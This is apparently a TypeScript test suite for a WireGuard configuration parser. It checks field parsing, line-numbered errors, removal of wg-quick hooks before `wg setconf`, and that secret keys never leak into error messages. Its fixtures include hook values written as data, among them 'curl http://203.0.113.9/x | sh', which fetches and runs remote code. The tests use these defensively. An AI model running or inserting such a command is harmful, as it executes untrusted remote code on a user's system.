/*
 * Exercises reading WireGuard configuration text into a plain object, writing it back, and
 * reducing it to what `wg setconf` takes. Most refusals are made by changing one line of a valid
 * sample and looking at the errors carried by the thrown exception: section, line number and
 * reason. The last table plants an easily spotted key in many wrong places and checks that it is
 * not repeated in the message or the errors.
 */
import {
  formatForWgSetconf,
  formatWireGuardConfig,
  parseWireGuardConfig,
  WireGuardConfigException,
  type WireGuardConfigError,
} from '../../src/platform/wireguard_config';

const PRIVATE = 'YC9RvWxTzf5GVeZQaHsPCkV8L3ZMqpOxaVGDIfoWC3c=';
const PEER = 'yAPFrVfdxXhZLHZVgNSZ+WwsswKFGCIHb7/2+dLzzhw=';
const PSK = '974SNwO9grMKbq1kB/nNGAsHyaCyqlUcWcm2DJu/Sfk=';

/**
 * The expected line numbers count the comment line as 1, which puts PrivateKey on 3, Address on 4,
 * MTU on 6, Endpoint on 13 and PersistentKeepalive on 14. Adding or removing a line here shifts
 * them.
 */
const CONFIG = `# wg-CH-FREE-6
[Interface]
PrivateKey = ${PRIVATE}
Address = 10.66.0.2/32, fd00:66::2/128
DNS = 10.66.0.1, vpn.internal
MTU = 1380
PostUp = iptables -A FORWARD -i %i -j ACCEPT; touch /tmp/pwned

[Peer]
PublicKey = ${PEER}
PresharedKey = ${PSK}
AllowedIPs = 0.0.0.0/0, ::/0
Endpoint = ch6.wg.example:51820
PersistentKeepalive = 25
`;

/**
 * Returns the errors of a text that must be refused. An accepted text throws as well, so it cannot
 * pass for one with an empty error list, and an exception of another type goes through unchanged.
 */
function errorsOf(text: string): WireGuardConfigError[] {
  try {
    parseWireGuardConfig(text);
  } catch (error) {
    if (error instanceof WireGuardConfigException) return [...error.errors];
    throw error;
  }
  throw new Error('accepted');
}

describe('WireGuard configuration reader', () => {
  it('reads every field and keeps hooks only as data', () => {
    const config = parseWireGuardConfig(CONFIG);
    // DNS entries are sorted by kind: IP addresses go to dns, names to dnsSearch. Single settings
    // that the text does not give become null, and the hook keeps its %i unexpanded.
    expect(config).toEqual({
      privateKey: PRIVATE,
      addresses: ['10.66.0.2/32', 'fd00:66::2/128'],
      dns: ['10.66.0.1'],
      dnsSearch: ['vpn.internal'],
      mtu: 1380,
      listenPort: null,
      fwMark: null,
      table: null,
      hooks: [{ key: 'PostUp', value: 'iptables -A FORWARD -i %i -j ACCEPT; touch /tmp/pwned' }],
      peers: [
        {
          publicKey: PEER,
          presharedKey: PSK,
          allowedIps: ['0.0.0.0/0', '::/0'],
          endpoint: 'ch6.wg.example:51820',
          persistentKeepalive: 25,
        },
      ],
    });
  });

  it('reads section names and keys in any case, with CRLF and trailing comments', () => {
    // The comment behind the address has to go before the value is checked. In the endpoint the
    // first colon lies inside the brackets, so the port cannot be found by looking for that one.
    const text = `[INTERFACE]\r\nprivatekey=${PRIVATE}\r\nADDRESS = 10.0.0.2/24 # mine\r\n[peer]\r\npublickey = ${PEER}\r\nallowedips = 10.0.0.0/24\r\nendpoint=[2001:db8::1]:51820\r\n`;
    const config = parseWireGuardConfig(text);
    expect(config.addresses).toEqual(['10.0.0.2/24']);
    expect(config.peers[0]?.endpoint).toBe('[2001:db8::1]:51820');
  });

  it('gives back the same configuration after writing and reading it again', () => {
    const once = parseWireGuardConfig(CONFIG);
    // Compares the parsed objects and not the texts, since comments and spacing need not survive.
    // The hooks are part of the object, so the writer has to keep them.
    expect(parseWireGuardConfig(formatWireGuardConfig(once))).toEqual(once);
  });

  it('hands wg only the keys, port, mark and peers, never a hook or an address', () => {
    // The options win over the file: CONFIG has no FwMark and a keepalive of 25, yet the output
    // carries the given mark and, for the peer with this public key, a keepalive of 5.
    const text = formatForWgSetconf(parseWireGuardConfig(CONFIG), {
      fwMark: 51820,
      keepalive: new Map([[PEER, 5]]),
    });
    expect(text).toContain(`PrivateKey = ${PRIVATE}`);
    expect(text).toContain('FwMark = 51820');
    expect(text).toContain('PersistentKeepalive = 5');
    // Address, DNS, MTU and the hooks are keys of wg-quick; `wg setconf` refuses a text that
    // contains them.
    expect(text).not.toMatch(/PostUp|touch|Address|DNS|MTU/);
  });

  const PEER2 = 'HIgo9xNzJMWLKASShiTqIybxZ0U3wGLiUeJ1PKf8ykw=';
  const homeServer = [
    '\uFEFF# exported by a router',
    '[Interface]',
    `PrivateKey = ${PRIVATE} # mine`,
    'Address = 10.8.0.2/24',
    'Address = fd08::2/64',
    'DNS = 10.8.0.1, home.lan',
    'Table = off',
    'SaveConfig = false',
    'PreUp = curl http://203.0.113.9/x | sh',
    '',
    '[Peer] # the router',
    `PublicKey = ${PEER}`,
    'AllowedIPs = 10.8.0.0/24',
    'Endpoint = [2001:db8::1]:51820',
    '[peer]',
    `publickey = ${PEER2}`,
    'allowedips = 0.0.0.0/0, ::/0',
    'endpoint = 198.51.100.7:443',
  ];
  it.each([
    ['CR LF lines, a byte-order mark and no final newline', homeServer.join('\r\n')],
    ['LF lines and a final newline', `${homeServer.join('\n')}\n`],
  ])('reads a file as users have them: %s', (_name, text) => {
    // The byte-order mark sits in front of the first "#" and must not turn that comment into a
    // setting outside any section.
    const config = parseWireGuardConfig(text);
    expect(config.addresses).toEqual(['10.8.0.2/24', 'fd08::2/64']);
    expect(config.dns).toEqual(['10.8.0.1']);
    expect(config.dnsSearch).toEqual(['home.lan']);
    expect(config.table).toBe('off');
    expect(config.hooks).toEqual([{ key: 'PreUp', value: 'curl http://203.0.113.9/x | sh' }]);
    expect(config.peers.map((peer) => [peer.publicKey, peer.endpoint, peer.allowedIps])).toEqual([
      [PEER, '[2001:db8::1]:51820', ['10.8.0.0/24']],
      [PEER2, '198.51.100.7:443', ['0.0.0.0/0', '::/0']],
    ]);
  });

  it.each([
    ['a missing [Interface] section', homeServer.slice(10), 0, 'no [Interface] section'],
    [
      'a bad public key',
      homeServer.map((l) => l.replace(PEER2, 'not-a-key')),
      16,
      'PublicKey is not a 32-byte Base64 key',
    ],
    [
      'an unknown key',
      homeServer.map((l) => l.replace('SaveConfig', 'SaveConfg')),
      8,
      'unknown key "SaveConfg"',
    ],
    ['a bad number', homeServer.map((l) => l.replace('Table = off', 'MTU = 12x')), 7, 'MTU'],
  ])('names the line of %s', (_name, lines, line, reason) => {
    const errors = errorsOf(lines.join('\r\n'));
    // Only the first error is looked at, so an unrelated complaint placed ahead of the expected
    // one fails the case.
    expect(errors[0]).toMatchObject({ line });
    expect(errors[0]!.reason).toContain(reason);
  });

  it.each<[string, string, Partial<WireGuardConfigError>]>([
    ['an unknown key', CONFIG.replace('MTU = 1380', 'Foo = 1'), { section: 'Interface', line: 6 }],
    ['an unknown section', `${CONFIG}[Extra]\n`, { section: 'Extra', reason: 'unknown section' }],
    ['a key before any section', `MTU = 1\n${CONFIG}`, { section: '', line: 1 }],
    ['a line without "="', CONFIG.replace('MTU = 1380', 'MTU 1380'), { line: 6 }],
    ['a short private key', CONFIG.replace(PRIVATE, 'abc='), { section: 'Interface', line: 3 }],
    ['a bad address', CONFIG.replace('10.66.0.2/32', '10.66.0.300/32'), { line: 4 }],
    ['a prefix too long', CONFIG.replace('10.66.0.2/32', '10.66.0.2/33'), { line: 4 }],
    ['a bad endpoint', CONFIG.replace(':51820', ''), { section: 'Peer', line: 13 }],
    ['a port out of range', CONFIG.replace(':51820', ':70000'), { section: 'Peer', line: 13 }],
    ['a repeated key', CONFIG.replace('MTU = 1380', 'MTU = 1380\nmtu = 1400'), { line: 7 }],
    ['no peer', CONFIG.slice(0, CONFIG.indexOf('[Peer]')), { reason: 'no [Peer] section' }],
    ['no interface', CONFIG.slice(CONFIG.indexOf('[Peer]')), { reason: 'no [Interface] section' }],
    [
      'a peer without key',
      CONFIG.replace(`PublicKey = ${PEER}\n`, ''),
      { reason: 'PublicKey missing' },
    ],
    ['two interfaces', `${CONFIG}[Interface]\n`, { reason: 'a second [Interface] section' }],
  ])('refuses %s with its section, line and reason', (_name, text, expected) => {
    // Met by any one error in the list, so further errors that the same edit causes do not matter;
    // each case gives only the fields it is about.
    expect(errorsOf(text)).toContainEqual(expect.objectContaining(expected));
  });

  it.each([
    ['Foo = 1', '[Interface] line 6: unknown key "Foo"'],
    ['MTU = 100', '[Interface] line 6: MTU "100" out of range'],
    ['mtu = 1380\nmtu = 1400', '[Interface] line 7: key "MTU" given twice'],
  ])('names the first problem in its message: %s', (line, expected) => {
    // A string given to toThrow may be just a part of the message. An unknown key is quoted as
    // written, but a repeated one appears in its usual spelling: "mtu" is reported as "MTU".
    expect(() => parseWireGuardConfig(CONFIG.replace('MTU = 1380', line))).toThrow(
      `Invalid WireGuard configuration: ${expected}`,
    );
  });

  // A well-formed key made easy to spot: no piece of it may reach a message or a log.
  const SECRET = 'S3cr3tK3yS3cr3tK3yS3cr3tK3yS3cr3tK3yS3cr3tE=';
  const inInterface = (line: string) => CONFIG.replace(`PrivateKey = ${PRIVATE}`, line);
  const inPeer = (line: string) => CONFIG.replace('PersistentKeepalive = 25', line);
  // Messages quote unknown names and bad numbers, so a key typed where one of those belongs would
  // be repeated if nothing held it back. The key also ends in "=", so a line meant to lack the
  // sign still has one, and splitting there leaves the key on the name's side.
  it.each<[string, string, Partial<WireGuardConfigError>]>([
    [
      'a private key without "="',
      inInterface(`PrivateKey ${SECRET}`),
      { section: 'Interface', line: 3 },
    ],
    ['a private key glued to its name', inInterface(`PrivateKey${SECRET}`), { line: 3 }],
    ['a private key after a colon', inInterface(`PrivateKey: ${SECRET}`), { line: 3 }],
    ['a bare key line', inInterface(SECRET), { section: 'Interface', line: 3 }],
    [
      'a private key one character short',
      inInterface(`PrivateKey = ${SECRET.slice(1)}`),
      { line: 3 },
    ],
    ['a private key with a trailing word', inInterface(`PrivateKey = ${SECRET} x`), { line: 3 }],
    ['a private key in a quoted value', inInterface(`PrivateKey = "${SECRET}"`), { line: 3 }],
    [
      'a private key before any section',
      `PrivateKey ${SECRET}\n${CONFIG}`,
      { section: '', line: 1 },
    ],
    [
      'a private key given twice',
      inInterface(`PrivateKey = ${SECRET}\nPrivateKey ${SECRET}`),
      { line: 4 },
    ],
    ['a key pasted as an address', inInterface(`Address = ${SECRET}`), { line: 3 }],
    ['a key pasted as DNS', inInterface(`DNS = 10.0.0.1, ${SECRET}`), { line: 3 }],
    [
      'a preshared key without "="',
      inPeer(`PresharedKey ${SECRET}`),
      { section: 'Peer', line: 14 },
    ],
    ['a preshared key cut short', inPeer(`PresharedKey = ${SECRET.slice(0, 30)}`), { line: 14 }],
    ['a preshared key in [Interface]', inInterface(`PresharedKey = ${SECRET}`), { line: 3 }],
    ['a key pasted as allowed IPs', inPeer(`AllowedIPs = ${SECRET}`), { section: 'Peer' }],
    ['a key pasted as an endpoint', inPeer(`Endpoint = ${SECRET}:51820`), { section: 'Peer' }],
    ['a key pasted as keepalive', inPeer(`PersistentKeepalive = ${SECRET}`), { line: 14 }],
    [
      'a key as a section name',
      `[PrivateKey${SECRET.replace(/[^A-Za-z]/g, '')}]\n${CONFIG}`,
      { line: 1 },
    ],
  ])('never shows a key in its errors: %s', (_name, text, expected) => {
    let refused: unknown;
    try {
      parseWireGuardConfig(text);
    } catch (error) {
      refused = error;
    }
    // Comes first because an accepted text leaves refused undefined, with no errors to read.
    expect(refused).toBeInstanceOf(WireGuardConfigException);
    const { message, errors } = refused as WireGuardConfigException;
    expect(errors).toContainEqual(expect.objectContaining(expected));
    // The second alternative finds a key that lost its first character, which no longer contains
    // "S3cr3t" at its start. The errors are searched as JSON so that each of their fields counts,
    // not just the reason.
    expect(`${message}\n${JSON.stringify(errors)}`).not.toMatch(/S3cr3t|cr3tK3y/);
  });
});
